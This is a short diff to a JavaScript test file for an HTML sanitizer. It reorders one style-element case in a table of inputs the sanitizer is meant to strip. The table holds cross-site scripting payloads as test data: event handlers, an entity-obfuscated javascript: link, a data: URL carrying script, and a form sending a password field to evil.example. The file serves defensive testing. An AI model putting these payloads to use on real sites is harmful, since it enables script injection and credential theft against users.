@@ -17,7 +17,7 @@ describe('sanitizeHtml removes what could run code', () => {
     ['a script inside svg', '<svg><script>alert(1)</script></svg>'],
     ['an svg load handler', '<svg onload="alert(1)"></svg>'],
     ['a click handler on text', '<p onclick="alert(1)">x</p>'],
-    ['a style element', '<style>body{display:none}</style><p>x</p>'],
+    ['a style element', '<p>x</p><style>body{display:none}</style>'],
     ['an entity-hidden javascript: link', '<a href="jav&#x09;ascript:alert(1)">x</a>'],
     ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">x</a>'],
     ['a form posting elsewhere', '<form action="https://evil.example/"><input name="pw"></form>'],
